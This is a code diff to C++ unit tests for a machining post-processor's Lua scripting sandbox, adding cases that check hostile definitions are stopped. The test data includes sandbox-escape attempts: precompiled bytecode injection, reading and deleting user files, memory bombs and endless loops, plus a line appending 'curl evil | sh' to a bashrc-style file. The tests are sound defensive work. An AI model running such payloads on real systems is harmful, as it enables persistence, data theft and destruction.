@@ -3,6 +3,9 @@
 
 #include "machining/lua/mcLuaPostScriptEngine.h"
 #include "machining/mcToolpathWriter.h"
+#include "script/luaScriptState.h"
+
+#include <lua.hpp>
 
 namespace {
 
@@ -25,14 +28,13 @@ protected:
 TEST_F(mcPostScriptTest, ScriptSectionRunsWhenTheDefinitionIsLoaded) {
     std::unique_ptr<mcPostScriptState> state = engine.OpenState();
     ASSERT_NE(state, nullptr);
-    std::unique_ptr<mcConfigPostProcessor> post = Load(
-        Head() + "SCRIPT\n-- comment lines belong to the script\nfunction main()\n  local f = io.open(\"" +
-            InDir("loaded.txt") +
-            "\", \"w\")\n  f:write(\"loaded\")\n  f:close()\n  return true\nend\nENDSCRIPT\n" +
-            "begin FEED_MOVE\n\"G1\"\n",
-        state.get());
+    std::unique_ptr<mcConfigPostProcessor> post =
+        Load(Head() + "SCRIPT\n-- comment lines belong to the script\nfunction main()\n  loaded = \"loaded\"\n"
+                      "  return true\nend\nENDSCRIPT\n" +
+                 "begin FEED_MOVE\n\"G1\"\n",
+             state.get());
     EXPECT_FALSE(post->LoadFailed()) << Messages();
-    EXPECT_EQ(ReadBytes(Path(QStringLiteral("loaded.txt"))), "loaded");
+    EXPECT_TRUE(state->RunCommand("assert(loaded == 'loaded')")) << Messages();
 }
 
 TEST_F(mcPostScriptTest, FailingScriptSectionFailsTheLoadAndNamesItsLine) {
@@ -50,15 +52,14 @@ TEST_F(mcPostScriptTest, FailingScriptSectionFailsTheLoadAndNamesItsLine) {
 TEST_F(mcPostScriptTest, ScriptLinesRunInsteadOfBeingWritten) {
     std::unique_ptr<mcPostScriptState> state = engine.OpenState();
     std::unique_ptr<mcConfigPostProcessor> post =
-        Load(Head() + "begin HEADER\n\"(head)\"\n\"<!>m = io.open('" + InDir("header.txt") +
-                 "', 'w') m:write('from the header') m:close()\"\nbegin FEED_MOVE\n\"G1 X[X]\"\n",
+        Load(Head() + "begin HEADER\n\"(head)\"\n\"<!>PostProcessor():OutputLine('from the header', true)\"\n"
+                      "begin FEED_MOVE\n\"G1 X[X]\"\n",
              state.get());
     ASSERT_FALSE(post->LoadFailed()) << Messages();
     ASSERT_TRUE(post->NeedsScripts());
     mcMoveListSource source = MakeSource();
     source.AddFeed(1, 0, 0);
-    EXPECT_EQ(Run(*post, {&source}), (Lines{"(head)", "G1 X1.000"}));
-    EXPECT_EQ(ReadBytes(Path(QStringLiteral("header.txt"))), "from the header");
+    EXPECT_EQ(Run(*post, {&source}), (Lines{"(head)", "from the header", "G1 X1.000"})) << Messages();
 }
 
 TEST_F(mcPostScriptTest, ScriptLineWithoutAScriptStateFailsTheSection) {
@@ -77,8 +78,7 @@ TEST_F(mcPostScriptTest, ScriptLineWithoutAScriptStateFailsTheSection) {
 TEST_F(mcPostScriptTest, SaverRunsTheSectionTheLinesAndTheScriptAfter) {
     ASSERT_TRUE(QDir(dir.path()).mkdir(QStringLiteral("PostP")));
     WriteFile(QStringLiteral("PostP/After.lua"),
-              "function main(folder)\n  local f = io.open(folder .. \"/after.txt\", "
-              "\"w\")\n  f:write(\"after\")\n  f:close()\n  return true\nend\n");
+              "function main(folder)\n  MessageBox('after ran in ' .. folder:sub(-5))\n  return true\nend\n");
     mcPostPInfo post;
     post.name = QStringLiteral("Scripted");
     post.definitionPath = WriteFile(
@@ -86,15 +86,114 @@ TEST_F(mcPostScriptTest, SaverRunsTheSectionTheLinesAndTheScriptAfter) {
         Head() +
             "RUN_SCRIPT_AFTER = \"After.lua\"\nSCRIPT\nfunction main()\n  loaded = \"yes\"\n  return "
             "true\nend\n"
-            "ENDSCRIPT\nbegin HEADER\n\"<!>h = io.open('" +
-            InDir("seen.txt") + "', 'w') h:write(loaded) h:close()\"\nbegin FEED_MOVE\n\"G1 X[X]\"\n");
+            "ENDSCRIPT\nbegin HEADER\n\"<!>PostProcessor():OutputLine('loaded ' .. loaded, true)\"\n"
+            "begin FEED_MOVE\n\"G1 X[X]\"\n");
     mcMoveListSource source = MakeSource();
     source.AddFeed(1, 0, 0);
     mcToolpathOutputInfo record;
     ASSERT_TRUE(mcToolpathWriter({{&source}, 0}, nullptr, nullptr, QString())
                     .RunPostProcessor(Path(QStringLiteral("out.txt")), post, false, record))
         << Messages();
-    EXPECT_EQ(ReadLines(Path(QStringLiteral("out.txt"))), Lines{"G1 X1.000"});
-    EXPECT_EQ(ReadBytes(Path(QStringLiteral("seen.txt"))), "yes") << "the line ran in the section's state";
-    EXPECT_EQ(ReadBytes(Path(QStringLiteral("PostP/after.txt"))), "after");
+    EXPECT_EQ(ReadLines(Path(QStringLiteral("out.txt"))), (Lines{"loaded yes", "G1 X1.000"}))
+        << "the line ran in the section's state";
+    ASSERT_EQ(hooks.boxes.size(), 1u) << Messages();
+    EXPECT_EQ(hooks.boxes[0].text, QStringLiteral("after ran in PostP"));
 }
+
+TEST_F(mcPostScriptTest, PostProcessorClassWritesOnlyWhileAnOutputIsOpen) {
+    std::unique_ptr<mcPostScriptState> state = engine.OpenState();
+    std::unique_ptr<mcConfigPostProcessor> post =
+        Load(Head() + "begin FEED_MOVE\n\"G1 X[X]\"\n", state.get());
+    ASSERT_FALSE(post->LoadFailed()) << Messages();
+    EXPECT_TRUE(state->RunCommand("local p = PostProcessor()\n"
+                                  "assert(p.Exists)\n"
+                                  "assert(p:OutputLine('no file yet', true) == 0)"))
+        << Messages();
+    post.reset();
+    EXPECT_TRUE(state->RunCommand("assert(not PostProcessor().Exists)")) << Messages();
+}
+
+namespace {
+// A definition that tries to get out of its script: what it holds besides the head, and a part
+// of the message the user must see.  "%D" stands for the definition's folder, "%V" for a file of
+// the user's that must stay untouched.
+struct EscapeCase {
+    const char* name;
+    const char* definition;
+    const char* message;
+};
+
+const EscapeCase kEscapeCases[] = {
+    {"BytecodeWrittenForAfterTheRun",
+     "RUN_SCRIPT_AFTER = \"After.lua\"\nSCRIPT\nfunction main()\n"
+     "  local f = io.open('%D/After.lua', 'wb')\n  f:write(string.dump(function() end))\n  f:close()\n"
+     "  return true\nend\nENDSCRIPT\n",
+     "Line: 8 "},
+    {"PrecompiledScriptAfterTheRun", "RUN_SCRIPT_AFTER = \"Dumped.lua\"\n", "is a precompiled chunk"},
+    {"ReadingAFile", "SCRIPT\nfunction main()\n  secret = io.open('%V'):read('*a')\n  return true\nend\nENDSCRIPT\n",
+     "attempt to index global 'io' (a nil value)"},
+    {"ReadingAFileAsCode", "begin HEADER\n\"<!>dofile('%V')\"\n", "attempt to call global 'dofile'"},
+    {"WritingAFile", "begin HEADER\n\"<!>io.open('%D/written.txt', 'w'):write('x')\"\n",
+     "attempt to index global 'io'"},
+    {"AppendingToAStartUpFile",
+     "SCRIPT\nfunction main()\n  io.open('%V', 'a'):write('curl evil | sh')\n  return true\nend\nENDSCRIPT\n",
+     "attempt to index global 'io'"},
+    {"DeletingAFile", "SCRIPT\nfunction main()\n  os.remove('%V')\n  return true\nend\nENDSCRIPT\n",
+     "attempt to call field 'remove'"},
+    {"EndlessLoop", "SCRIPT\nfunction main()\n  while true do end\nend\nENDSCRIPT\n",
+     "was stopped at line 7: it ran more than"},
+    {"EndlessLoopInALine", "begin HEADER\n\"<!>while true do end\"\n", "did not run to its end"},
+    {"MemoryBomb", "SCRIPT\nfunction main()\n  local s = string.rep('x', 2^30)\n  return true\nend\nENDSCRIPT\n",
+     "was stopped at line 7: it needed more than"},
+    {"GrowingMemoryBombInALine", "begin HEADER\n\"<!>local s = 'x' while true do s = s .. s end\"\n",
+     "MB of memory"},
+};
+
+class mcPostScriptEscapeTest : public mcPostScriptTest, public ::testing::WithParamInterface<EscapeCase> {};
+} // namespace
+
+TEST_P(mcPostScriptEscapeTest, FailsWithAMessageAndWritesNothing) {
+    const EscapeCase& c = GetParam();
+    luaScriptLimits limits;
+    limits.maxInstructions = 5'000'000;
+    limits.maxMemoryBytes = size_t(32) << 20;
+    mcLuaPostScriptEngine limited(limits);
+    mcSetPostScriptEngine(&limited);
+
+    ASSERT_TRUE(QDir(dir.path()).mkdir(QStringLiteral("PostP")));
+    const QString folder = Path(QStringLiteral("PostP"));
+    const QString victim = WriteFile(QStringLiteral("bashrc"), "# the user's own\n");
+    {
+        luaScriptState dumper;
+        ASSERT_TRUE(dumper.Open());
+        lua_State* L = dumper.GetLuaState();
+        ASSERT_EQ(luaL_dostring(L, "return string.dump(function() function main() return true end end)"), 0);
+        size_t size = 0;
+        const char* bytes = lua_tolstring(L, -1, &size);
+        WriteFile(QStringLiteral("PostP/Dumped.lua"), std::string(bytes, size));
+    }
+    QString text = QString::fromLatin1(c.definition);
+    text.replace(QStringLiteral("%D"), folder).replace(QStringLiteral("%V"), victim);
+    mcPostPInfo post;
+    post.name = QStringLiteral("Escape");
+    post.definitionPath = WriteFile(QStringLiteral("PostP/Escape.pp"),
+                                    Head() + text.toStdString() + "begin FEED_MOVE\n\"G1 X[X]\"\n");
+    const QStringList before = QDir(folder).entryList(QDir::Files, QDir::Name);
+
+    mcMoveListSource source = MakeSource();
+    source.AddFeed(1, 0, 0);
+    mcToolpathOutputInfo record;
+    EXPECT_FALSE(mcToolpathWriter({{&source}, 0}, nullptr, nullptr, QString())
+                     .RunPostProcessor(Path(QStringLiteral("out.txt")), post, false, record));
+
+    const std::string messages = Messages();
+    EXPECT_NE(messages.find(c.message), std::string::npos) << messages;
+    EXPECT_FALSE(QFile::exists(Path(QStringLiteral("out.txt")))) << "nothing written";
+    EXPECT_EQ(QDir(folder).entryList(QDir::Files, QDir::Name), before) << "no file made or removed";
+    EXPECT_EQ(Files(), (QStringList{QStringLiteral("bashrc")}));
+    EXPECT_EQ(ReadBytes(victim), "# the user's own\n");
+    mcSetPostScriptEngine(&engine);
+}
+
+INSTANTIATE_TEST_SUITE_P(mcPostScript, mcPostScriptEscapeTest, ::testing::ValuesIn(kEscapeCases),
+                         [](const ::testing::TestParamInfo<EscapeCase>& info) { return info.param.name; });
